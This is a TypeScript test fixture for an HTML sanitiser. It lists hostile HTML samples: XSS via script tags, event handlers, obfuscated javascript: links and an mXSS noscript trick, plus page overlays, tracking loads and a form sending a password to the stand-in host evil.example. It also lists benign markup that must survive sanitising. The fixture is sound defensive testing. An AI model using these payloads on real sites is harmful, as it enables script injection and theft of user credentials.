/**
 * HTML a hostile post, module or answer might carry. Whatever runs sets
 * `window.__pwned`; whatever loads asks "evil.example"; whatever restyles turns the
 * page red or covers it. Shared by the sanitiser's tests and the Chromium test.
 */
export const EVIL_HOST = 'evil.example';

export const HOSTILE_HTML: readonly string[] = [
  // Scripts and handlers.
  '<script>window.__pwned = "script"</script>',
  '<img src="x" onerror="window.__pwned = \'onerror\'">',
  '<p onclick="window.__pwned = \'onclick\'">Toca aquí</p>',
  '<div onmouseover="window.__pwned = \'hover\'">Pasa por aquí</div>',
  '<details open ontoggle="window.__pwned = \'toggle\'"><summary>Detalles</summary>x</details>',
  '<input autofocus onfocus="window.__pwned = \'focus\'">',
  '<template><script>window.__pwned = "template"</script></template>',
  // Read as raw text by a parser with scripting on, the title's "</noscript>" ends the
  // element early and the image comes alive; "</p>" lets the rest of the list parse on.
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'mxss\'>"></p></noscript>',
  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  // Links that run or leave for plain http, in every namespace.
  '<a href="javascript:window.__pwned = \'js\'">javascript</a>',
  '<a href="JaVaScRiPt:window.__pwned = \'case\'">mayúsculas</a>',
  '<a href="&#106;avascript:window.__pwned = \'entity\'">entidad</a>',
  '<a href=" javascript:window.__pwned = \'blank\'">con blanco</a>',
  '<a href="java&#x09;script:window.__pwned = \'tab\'">con tabulador</a>',
  `<a href="http://${EVIL_HOST}/http">http</a>`,
  `<a href="//${EVIL_HOST}/relative">sin esquema</a>`,
  '<a href="data:text/html,&lt;script&gt;parent.__pwned=1&lt;/script&gt;">data</a>',
  `<a href="https://ok.example/" ping="http://${EVIL_HOST}/ping" target="_top">con ping</a>`,
  `<svg width="200" height="40"><a href="javascript:window.__pwned = 'svg'"><text y="20">svg js</text></a><a xlink:href="http://${EVIL_HOST}/svg"><text y="40">svg http</text></a><image href="http://${EVIL_HOST}/svg.png" width="10" height="10"/></svg>`,
  `<math><mtext><a href="http://${EVIL_HOST}/math">math</a></mtext><mi href="javascript:window.__pwned = 'math'">m</mi></math>`,
  `<map name="m"><area shape="rect" coords="0,0,400,400" href="http://${EVIL_HOST}/area"></map><img usemap="#m" alt="mapa">`,
  `<button formaction="javascript:window.__pwned = 'formaction'">botón</button>`,
  // Restyling the page and covering it.
  `<style>body, ion-app { background: red !important; } @import url(http://${EVIL_HOST}/import.css);</style>`,
  `<link rel="stylesheet" href="http://${EVIL_HOST}/sheet.css">`,
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.9)">capa encima</div>',
  '<div class="orv-splash">clase de la app</div>',
  `<p style="background:url(http://${EVIL_HOST}/background.png)">fondo</p>`,
  `<table background="http://${EVIL_HOST}/table.png"><tbody><tr><td>tabla</td></tr></tbody></table>`,
  `<font color="red" face="Comic Sans MS" size="7">fuente</font>`,
  // Forms that send what the member types.
  `<form action="http://${EVIL_HOST}/steal" method="post"><input type="password" name="clave" value="secreta"><button type="submit">Enviar</button></form>`,
  // Loading from outside: tracking images, media, frames, objects, redirects.
  `<img src="http://${EVIL_HOST}/track.gif" alt="rastreo">`,
  `<img src="//${EVIL_HOST}/track2.gif" alt="rastreo sin esquema">`,
  `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="datos">`,
  `<img srcset="http://${EVIL_HOST}/srcset.png 1x" alt="srcset">`,
  `<picture><source srcset="http://${EVIL_HOST}/picture.png"><img alt="picture"></picture>`,
  `<video poster="http://${EVIL_HOST}/poster.png" src="http://${EVIL_HOST}/v.mp4"></video><audio src="http://${EVIL_HOST}/a.mp3" autoplay></audio>`,
  `<iframe src="http://${EVIL_HOST}/frame"></iframe>`,
  `<object data="http://${EVIL_HOST}/object"></object><embed src="http://${EVIL_HOST}/embed">`,
  `<base href="http://${EVIL_HOST}/">`,
  `<meta http-equiv="refresh" content="0;url=http://${EVIL_HOST}/refresh">`,
];

/** What must survive: text, an https link, the app's own links, an own image. */
export const BENIGN_HTML =
  '<p>Ver Juan 3:16 y <a href="https://ok.example/">un sitio</a>.</p>' +
  '<p><a href="orvalia://user/5">@Ana</a> <a href="orvalia://hashtag/fe">#fe</a> ' +
  '<a href="orvalia-topic://3">tema</a> <a href="orvalia-img://2">imagen</a></p>' +
  '<img src="/assets/images/app_icon_192.png" alt="icono propio">';
